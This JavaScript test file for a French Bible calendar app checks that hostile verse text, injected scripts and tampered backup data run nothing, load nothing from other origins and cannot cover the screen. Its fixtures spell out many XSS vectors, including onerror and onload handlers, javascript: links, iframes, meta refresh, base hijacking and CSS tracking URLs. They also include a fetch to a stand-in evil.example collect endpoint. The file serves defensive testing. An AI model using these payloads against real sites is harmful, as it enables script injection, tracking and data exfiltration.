import assert from 'node:assert/strict';
import { readFile } from 'node:fs/promises';
import { test } from 'node:test';

import { DIST, insertInDatabase, newDevice, openApp, policyViolations, RUTH_STARTED, screenshot, setupApp } from './harness.mjs';

const env = setupApp();

// The shipped calendar's verse of 14 March 2026 is Ésaïe 66. 1; its text is replaced by one that
// tries every way a text could act, load from elsewhere or cover the screen. Quotes are double: the
// text sits in the SQL of the Bible asset.
const HOSTILE =
  'Ainsi dit l’Éternel<note>Une note<img src="https://tracker.example/note.gif"></note> : ' +
  '<img src="https://tracker.example/verse.gif" onerror="window.__ran = 1">' +
  '<script>window.__ran = 2</script><a href="javascript:window.__ran = 3">lien</a>' +
  '<svg onload="window.__ran = 4"><circle r="1"></circle></svg>' +
  '<iframe src="https://evil.example/frame" onload="window.__ran = 5"></iframe>' +
  '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">' +
  '<form action="https://evil.example/form"><input name="q"><button>Envoyer</button></form>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh"><base href="https://evil.example/">' +
  '<link rel="stylesheet" href="https://evil.example/style.css"><style>body{background:url(https://tracker.example/style.png)}</style>' +
  '<span style="background-image: url(https://tracker.example/css.png)">fond</span>' +
  '<p style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: red">COUVERTURE</p>' +
  '<div class="app-overlay app-overlay--center">EMPRUNT</div><b onclick="window.__ran = 6">trône</b>';

/** A fresh installation whose requests to any other origin are stopped and recorded. */
async function hostileDevice(time) {
  const device = await newDevice(env.browser, { time });
  await device.addInitScript(() => localStorage.setItem('CapacitorStorage.isFirstTime', 'false'));
  const foreign = [];
  await device.route(
    (url) => url.origin !== new URL(env.url).origin,
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );
  return { device, foreign };
}

const ran = (page) => page.evaluate(() => /** @type {{ __ran?: number, __csp?: number }} */ (/** @type {unknown} */ (window)));

test('a hostile Bible text runs nothing, loads nothing from elsewhere and covers nothing', async () => {
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00');
  const sql = await readFile(`${DIST}/assets/databases/bible_verses.txt`, 'utf8');
  const hostile = sql.replace(/(\(\d+,'Isa\.66\.1',[^\n]*?,66,1,')[^\n]*?(',\d,\d\))/, (_m, head, tail) => head + HOSTILE + tail);
  assert.notEqual(hostile, sql);
  await device.route('**/assets/databases/bible_verses.txt', (route) =>
    route.fulfill({ status: 200, contentType: 'text/plain; charset=utf-8', body: hostile }),
  );

  const { page } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').click({ timeout: 20000 });
  const sheet = page.getByTestId('passage-sheet');
  await sheet.getByText('COUVERTURE', { exact: true }).waitFor({ timeout: 20000 });
  await screenshot(page, 'hardening-passage');

  // The paragraph that asked to cover the screen stays in the text's flow, under the sheet's title.
  const cover = sheet.getByText('COUVERTURE', { exact: true });
  assert.equal(await cover.evaluate((el) => getComputedStyle(el).position), 'static');
  assert.equal(await sheet.locator('[data-testid=passage-title]').isVisible(), true);
  const text = sheet.getByTestId('passage-text');
  assert.equal(await text.locator('img, svg, iframe, object, embed, form, input, meta, base, link, style, script').count(), 0);
  assert.equal(await text.locator('[onerror], [onclick], [onload], a[href^="javascript"], [style*="url"], .app-overlay').count(), 0);

  await sheet.getByText('lien', { exact: true }).click();
  await sheet.getByText('trône', { exact: true }).click();
  await sheet.getByRole('button', { name: 'Note' }).click();
  const note = page.getByTestId('note-dialog');
  await note.getByText('Une note', { exact: false }).waitFor();
  assert.equal(await note.locator('img').count(), 0);
  await note.getByRole('button', { name: 'FERMER' }).click();

  assert.equal((await ran(page)).__ran, undefined);
  assert.deepEqual(foreign, []);
  assert.equal(page.url().startsWith(env.url), true);
  assert.equal(await page.evaluate(() => document.baseURI.startsWith(location.origin)), true);
  // The sanitiser took every picture, frame and style out before the policy had to refuse one. The
  // policy does report the handlers and the base address the sanitiser meets as it parses the text.
  const refused = policyViolations.splice(0, policyViolations.length);
  assert.deepEqual(
    refused.filter((line) => !line.includes('inline event handler') && !line.includes('base URI')),
    [],
  );
  await device.close();
});

test('the page’s policy refuses inline script and foreign loads that reach the page another way', async () => {
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00');
  const { page } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  const fetched = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__csp = 1';
    document.body.append(script);
    const img = document.createElement('img');
    const refusedPicture = new Promise((resolve) => img.addEventListener('error', resolve));
    img.src = 'https://tracker.example/pixel.gif';
    document.body.append(img);
    await refusedPicture;
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.append(frame);
    try {
      await fetch('https://evil.example/collect');
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  assert.equal(fetched, 'refused');
  assert.equal((await ran(page)).__csp, undefined);
  assert.deepEqual(foreign, []);
  const refused = policyViolations.splice(0, policyViolations.length).join('\n');
  for (const directive of ['script-src', 'img-src', 'frame-src', 'connect-src']) assert.match(refused, new RegExp(directive));
  await device.close();
});

test('a shipped picture that is missing leaves its place empty; the home screen and the picture screen work', async () => {
  const { device } = await hostileDevice('2026-03-14T09:00:00+01:00');
  await device.route('**/Images/BackgroundImages/001.jpg', (route) => route.fulfill({ status: 404, body: '' }));
  await device.route('**/Images/BackgroundImages/003.jpg', (route) =>
    route.fulfill({ status: 200, contentType: 'image/jpeg', body: 'pas une image' }),
  );
  const { page, lines } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  await page.locator('[data-testid=home-picture][data-missing=true]').waitFor();
  await page.goto(env.url + '/plus/images');
  await page.locator('[data-testid=image-cell-0] [data-missing=true]').waitFor({ timeout: 20000 });
  await page.locator('[data-testid=image-cell-2] [data-missing=true]').waitFor();
  assert.equal(await page.locator('[data-testid=image-cell-1] img').count(), 1);
  assert.equal(await page.locator('[data-testid^=error-fallback]').count(), 0);
  assert.deepEqual(
    lines.filter((line) => line.startsWith('pageerror')),
    [],
  );
  await device.close();
});

test('texts a restored backup put in the database run nothing in any tab', async () => {
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00');
  const first = await openApp(device, env.url, '/accueil');
  while (!first.lines.some((line) => line.includes('Database ready'))) await first.page.waitForEvent('console');
  const hostile = (n) =>
    `<img src="https://tracker.example/${n}.gif" onerror="window.__ran = ${n}"><script>window.__ran = ${n}</script>Titre`;
  await insertInDatabase(first.page, env.url, 'bible_bookmarks', {
    verse_id: 2,
    ch_name: 'Ruth',
    verses_title: hostile(1),
    bibletext: `Ruth 2. 1-7${hostile(2)}`,
    collectionName: 'Le Vardenel',
    plan_name: 'Ruth',
  });
  await insertInDatabase(await device.newPage(), env.url, 'bookmarks', {
    recid: 73,
    cal_date: '14.03.2026',
    cal_msg: hostile(3),
    cal_ref: `Ésaïe 66. 1${hostile(4)}`,
  });
  await insertInDatabase(await device.newPage(), env.url, 'current_chapter', { ...RUTH_STARTED, shareText: hostile(5) });
  const last = await openApp(device, env.url, '/accueil');
  await last.page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  await last.page.getByTestId('home-plans').getByText('Ruth').waitFor({ timeout: 20000 });
  for (const tab of ['favoris', 'plans', 'bible', 'accueil']) {
    await last.page.getByTestId(`tab-${tab}`).click();
    await last.page.locator(`[data-testid=tab-${tab}].tab-selected`).waitFor();
  }
  assert.equal((await ran(last.page)).__ran, undefined);
  assert.equal(await last.page.locator('img[src^="https://"], script:not([src])').count(), 0);
  assert.deepEqual(foreign, []);
  policyViolations.splice(0, policyViolations.length, ...policyViolations.filter((line) => !line.includes('inline event handler')));
  await device.close();
});
